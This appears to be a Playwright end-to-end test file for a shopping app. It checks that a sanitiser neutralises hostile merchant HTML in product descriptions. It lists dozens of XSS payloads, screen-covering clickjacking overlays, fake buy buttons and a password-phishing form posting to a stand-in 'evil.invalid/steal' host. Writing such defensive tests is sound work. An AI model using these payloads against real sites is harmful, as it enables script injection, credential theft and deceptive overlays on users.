import type { Page } from '@playwright/test'
import { expect, shot, test, topPage } from './fixtures'
import { drag } from './touch'

// Merchant HTML that tries to run, to take over the screen or to ask for input. Each calls
// __pwned() if it ever runs; every one must leave the product page whole and working.
const outside = 'https://evil.invalid'
const picture = '/static/goods/3.svg'
const cover = 'position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:2147483647'

const payloads: [string, string][] = [
  ['script element', '<script>__pwned()</script>'],
  ['script in capitals', '<SCRIPT>__pwned()</SCRIPT>'],
  ['script split by markup', '<<script>script>__pwned()<</script>/script>'],
  ['script inside a template', '<template><script>__pwned()</script></template>'],
  ['picture error handler', '<img src="/nope.png" onerror="__pwned()">'],
  ['picture error handler in capitals', `<IMG SRC="/nope.png" ONERROR="__pwned()">`],
  ['picture evaluating its own address', '<img src="x:__pwned()" onerror="eval(this.src.slice(2))">'],
  ['load handler of the body', '<body onload="__pwned()"><p>正文</p></body>'],
  ['hover handler', '<div onmouseover="__pwned()" style="height:200px">悬停这里</div>'],
  ['tap handler', '<p onclick="__pwned()">点这里</p>'],
  ['focus handler with autofocus', '<input autofocus onfocus="__pwned()">'],
  ['toggle handler', '<details open ontoggle="__pwned()"><summary>展开</summary></details>'],
  ['media error handler', '<video><source onerror="__pwned()"></video><audio src="/nope" onerror="__pwned()"></audio>'],
  ['javascript: link', '<a href="javascript:__pwned()">看</a>'],
  ['javascript: link in mixed case', '<a href="JaVaScRiPt:__pwned()">看</a>'],
  ['javascript: link in character references', '<a href="&#106;&#97;vascript:__pwned()">看</a>'],
  ['javascript: link with a tab inside', '<a href="java&#x09;script:__pwned()">看</a>'],
  ['javascript: link after blanks', '<a href="  javascript:__pwned()">看</a>'],
  ['data: page link', '<a href="data:text/html,<script>opener.__pwned()</script>">看</a>'],
  ['data: page link in base64', `<a href="data:text/html;base64,${Buffer.from('<script>opener.__pwned()</script>').toString('base64')}">看</a>`],
  ['data: drawing as a picture', `<img src="data:image/svg+xml,${encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" onload="top.__pwned()"/>')}">`],
  ['drawing with a load handler', '<svg onload="__pwned()"><circle r="5"></circle></svg>'],
  ['script inside a drawing', '<svg><script>__pwned()</script></svg>'],
  ['drawing link', '<svg><a href="javascript:__pwned()"><text y="20">点</text></a></svg>'],
  ['drawing animation setting a link', '<svg><a><animate attributeName="href" values="javascript:__pwned()"/><text y="20">点</text></a></svg>'],
  ['formula hiding a style', '<math><mtext><table><mglyph><style><img src=x onerror="__pwned()">'],
  ['noscript re-parse', '<noscript><p title="</noscript><img src=x onerror=__pwned()>"></noscript>'],
  ['frame with a javascript: address', '<iframe src="javascript:parent.__pwned()"></iframe>'],
  ['frame with its own page', '<iframe srcdoc="<script>parent.__pwned()</script>"></iframe>'],
  ['object and embed', '<object data="javascript:__pwned()"></object><embed src="javascript:__pwned()">'],
  ['table background address', '<table background="javascript:__pwned()"><tr><td>表</td></tr></table>'],
  ['style address', '<div style="background:url(javascript:__pwned())">背景</div>'],
  ['unclosed markup', `<p>未闭合<b>粗体<i>斜体<img src="${picture}"`],
  ['stray closing tags', `</div></section></body><p>多余</p></p><img src="${picture}"></a>`],
  ['attribute quotes left open', `<p title="未闭合>说明</p><img src="${picture}">`],
  // after some text: a leading style sheet would be moved out of the body by the parser
  ['style sheet hiding the app', '<p>正文</p><style>#app{display:none}</style>'],
  ['style sheet hiding everything', '<p>正文</p><style>*{visibility:hidden!important}</style>'],
  ['style sheet covering the buttons', '<p>正文</p><style>button{pointer-events:none}</style>'],
  ['style sheet that runs', '<p>正文</p><style>@import "javascript:__pwned()";</style>'],
  ['linked style sheet', '<p>正文</p><link rel="stylesheet" href="data:text/css,body%7Bdisplay:none%7D">'],
  ['page refresh to outside', `<meta http-equiv="refresh" content="0;url=${outside}/">`],
  ['base address for the app', `<base href="${outside}/">`],
  ['transparent link over the screen', `<a href="${outside}/steal" style="${cover};opacity:0">\u3000</a>`],
  ['notice over the screen', `<div style="${cover};background:#fff">系统维护中</div>`],
  ['fake buy button', `<a href="${outside}/buy" style="position:fixed;left:0;right:0;bottom:0;height:160px;z-index:9999;background:#fa436a;color:#fff">立即购买</a>`],
  ['fake button element', `<button type="button" style="${cover}" onclick="__pwned()">立即购买</button>`],
  ['password form', `<form action="${outside}/steal" method="post"><p>登录已过期</p><input type="password" name="password" placeholder="请输入密码"><button>登录</button></form>`],
  ['form button address', '<form><button formaction="javascript:__pwned()">提交</button></form>'],
  ['text area and choice', '<textarea>留言</textarea><select><option>一</option></select>'],
  ['sticky cover', '<div style="position:sticky;top:0;z-index:999;height:100vh;background:#000">粘</div>'],
  ['shifted up by position', '<div style="position:relative;top:-2000px;height:3000px;z-index:999;background:#000">移</div>'],
  ['shifted up by a transform', '<div style="transform:translateY(-2000px);height:3000px;background:#000">移</div>'],
  ['shifted by the translate property', '<div style="translate:0 -2000px;height:3000px;background:#000">移</div>'],
  ['pulled up by a negative margin', '<div style="margin-top:-2000px;height:3000px;background:#000">拉</div>'],
  ['style written in character references', `<div style="posit&#105;on:fixed;inset:0;z-index:9999;background:#000">码</div>`],
  ['style with a comment inside', '<div style="position/**/:fixed;inset:0;z-index:9999;background:#000">注</div>'],
  ['picture over the screen', `<img src="${picture}" style="${cover}">`],
  ['oversized picture', `<img src="${picture}" width="5000" height="5000">`],
  ['oversized block', '<div style="width:5000px;height:300px;background:#000">宽</div>'],
  ['the app’s own classes', '<div class="page-bottom popup show">借用</div><div id="app">替身</div>'],
  ['link that wants its opener', `<a href="${outside}/a" target="_self" rel="opener">外链</a>`],
  ['harmless formatting, tables and pictures', `<h3>参数</h3><p><b>粗</b> <i>斜</i> <span style="color:#fa436a">红</span></p><table border="1"><tr><th>重量</th><td>1kg</td></tr></table><img src="${picture}">`],
]

const fit = 'max-width:100%;height:auto'

/** Opens product 3 with the description the current payload gives. */
async function serveDescriptions(page: Page, current: () => string): Promise<void> {
  await page.addInitScript(() => {
    window.__hits = 0
    window.__pwned = () => (window.__hits = (window.__hits ?? 0) + 1)
  })
  await page.context().route(`${outside}/**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<script>document.title = String(window.opener === null) + "|" + document.referrer</script>' }),
  )
  await page.route('**/common/Productinfo/Productdetailinfo', async (route) => {
    const res = await route.fetch()
    const body = (await res.json()) as { data: Record<string, unknown> }
    body.data.ProContent = current()
    await route.fulfill({ response: res, json: body })
  })
}

async function openProduct(page: Page): Promise<void> {
  await page.goto('about:blank')
  await page.goto('/#/pages/product/detail?id=3')
  await expect(topPage(page).locator('.title')).not.toBeEmpty()
}

/** The element drawn at the centre of "立即购买" is that button. */
async function buyButtonOnTop(page: Page): Promise<void> {
  const buy = topPage(page).getByRole('button', { name: '立即购买', exact: true })
  await expect(buy).toBeVisible()
  const box = (await buy.boundingBox())!
  const hit = await page.evaluate(([x, y]) => {
    const el = document.elementFromPoint(x, y)
    return el ? `${el.tagName}:${el.textContent?.trim()}` : ''
  }, [box.x + box.width / 2, box.y + box.height / 2] as const)
  expect(hit).toBe('BUTTON:立即购买')
}

async function tryPayload(page: Page, dialogs: string[]): Promise<void> {
  await openProduct(page)
  const detail = topPage(page)
  const desc = detail.locator('[data-test="desc"]')

  // the user scrolls to the end, hovers over the description and taps every link in it
  await page.mouse.wheel(0, 4000)
  await expect(detail.locator('[data-test="desc-header"]')).toBeVisible()
  const box = await desc.boundingBox()
  if (box && box.height > 0) await page.mouse.move(box.x + box.width / 2, box.y + Math.min(box.height, 40) / 2)
  for (const link of await desc.locator('a').all()) {
    const opened = page.waitForEvent('popup', { timeout: 1500 }).catch(() => undefined)
    // in the middle of the screen, clear of the bottom bar
    await link.evaluate((el) => el.scrollIntoView({ block: 'center' }))
    await link.click({ timeout: 5000 })
    const popup = await opened
    if (popup) {
      // an outside window, without a way back into the app
      await expect(popup).toHaveTitle('true|')
      await popup.close()
    }
  }

  expect(await desc.locator('script, style, link, meta, base, iframe, frame, object, embed, svg, math, template').count()).toBe(0)
  expect(await desc.locator('form, input, button, textarea, select').count()).toBe(0)
  expect(await desc.locator('[class], [id]').count()).toBe(0)
  for (const img of await desc.locator('img').all()) await expect(img).toHaveAttribute('style', fit)
  for (const a of await desc.locator('a[href]').all()) {
    await expect(a).toHaveAttribute('target', '_blank')
    await expect(a).toHaveAttribute('rel', 'noopener noreferrer')
  }

  await expect(page.locator('#app')).toBeVisible()
  await expect(detail.locator('.page-bottom')).toBeVisible()
  await buyButtonOnTop(page)
  await page.mouse.wheel(0, -8000)
  await expect(detail.locator('.title')).toBeVisible()
  await buyButtonOnTop(page)

  // the next tap on "立即购买" reaches the page's own button
  await detail.getByRole('button', { name: '立即购买', exact: true }).click({ timeout: 5000 })
  await expect(detail.locator('[data-test="spec-popup"]').getByRole('button', { name: '完成' })).toBeVisible()
  await expect(page).toHaveURL(/#\/pages\/product\/detail\?id=3$/)
  expect(page.context().pages()).toHaveLength(1)

  expect(await page.evaluate(() => window.__hits)).toBe(0)
  expect(dialogs).toEqual([])
}

test('hostile product descriptions run nothing, ask for nothing and leave the page whole', async ({ page }) => {
  test.setTimeout(payloads.length * 15_000)
  let current = ''
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  await serveDescriptions(page, () => current)
  const failures: string[] = []
  for (const [name, html] of payloads) {
    current = html
    dialogs.length = 0
    try {
      await tryPayload(page, dialogs)
    } catch (err) {
      failures.push(`${name}: ${String(err instanceof Error ? err.message : err).split('\n')[0]}`)
      for (const other of page.context().pages()) if (other !== page) await other.close()
    }
  }
  console.log(`description payloads: ${payloads.length} tried, failures ${failures.length}`)
  expect(failures).toEqual([])
})

test('the description box keeps even a fixed layer drawn inside it within its own bounds', async ({ page }) => {
  await serveDescriptions(page, () => `<p>说明</p><img src="${picture}">`)
  await openProduct(page)
  const desc = topPage(page).locator('[data-test="desc"]')
  await expect(desc.locator('img')).toHaveAttribute('style', fit)
  // drawn into the box past the sanitiser: the box itself must hold it
  await desc.evaluate((el, style) => {
    const layer = document.createElement('a')
    layer.setAttribute('style', `${style};background:rgba(255,0,0,.5)`)
    el.appendChild(layer)
  }, cover)
  await buyButtonOnTop(page)
  await expect(topPage(page).locator('.title')).toBeVisible()
  const hitAtTitle = await page.evaluate(() => {
    const title = document.querySelector('section.page-frame .title')!.getBoundingClientRect()
    return document.elementFromPoint(title.x + 5, title.y + title.height / 2)?.className
  })
  expect(hitAtTitle).toBe('title')
  await shot(page, 'description-contained')
})

// made for a wider screen: what lies past the phone's width is reached by scrolling the box sideways
const wide: [string, string, 'scrolls' | 'wraps'][] = [
  ['a 780 px table', `<table width="780" border="1"><tr><td>规格</td><td style="min-width:600px">参数</td><td>末列</td></tr></table><img src="${picture}">`, 'scrolls'],
  ['a 750 px block', `<div style="width:750px;background:#eee"><span>开头</span><span style="float:right">末列</span></div><img src="${picture}" width="900">`, 'scrolls'],
  ['a long unbroken address', `<p>https://shop.example.com/goods/detail/${'a1b2c3d4e5'.repeat(12)}末列</p>`, 'wraps'],
]

test.describe('a description made for a wide screen', () => {
  test.use({ hasTouch: true })

  for (const [name, html, how] of wide) {
    test(`${name}: the box ${how === 'scrolls' ? 'scrolls sideways' : 'wraps it'}, the page never does`, async ({ page }) => {
      await serveDescriptions(page, () => html)
      await openProduct(page)
      const desc = topPage(page).locator('[data-test="desc"]')
      await desc.scrollIntoViewIfNeeded()
      const sizes = () =>
        desc.evaluate((el) => ({
          scrollWidth: el.scrollWidth,
          clientWidth: el.clientWidth,
          scrollLeft: el.scrollLeft,
          pageWide: document.scrollingElement!.scrollWidth,
          pageLeft: window.scrollX,
        }))
      const before = await sizes()
      expect(before.pageWide).toBeLessThanOrEqual(375)
      if (how === 'wraps') {
        expect(before.scrollWidth).toBeLessThanOrEqual(before.clientWidth)
      } else {
        expect(before.scrollWidth).toBeGreaterThan(before.clientWidth)
      }
      for (const img of await desc.locator('img').all()) {
        expect((await img.boundingBox())!.width).toBeLessThanOrEqual(before.clientWidth)
      }
      // a finger drags the box to the left: the box moves, the page stays put
      const box = (await desc.boundingBox())!
      const y = box.y + Math.min(box.height, 60) / 2
      await drag(page, { x: 320, y }, { x: 40, y })
      await drag(page, { x: 320, y }, { x: 40, y })
      const after = await sizes()
      expect(after.pageLeft).toBe(0)
      expect(after.pageWide).toBeLessThanOrEqual(375)
      if (how === 'scrolls') expect(after.scrollLeft).toBe(after.scrollWidth - after.clientWidth)
      // the far end is drawn inside the box
      const end = desc.getByText('末列').last()
      const endBox = (await end.boundingBox())!
      expect(endBox.x + endBox.width).toBeLessThanOrEqual(box.x + box.width + 1)
      expect(endBox.x).toBeGreaterThanOrEqual(box.x - 1)
      await shot(page, `description-wide-${how}-${wide.findIndex((w) => w[0] === name)}`)
    })
  }
})
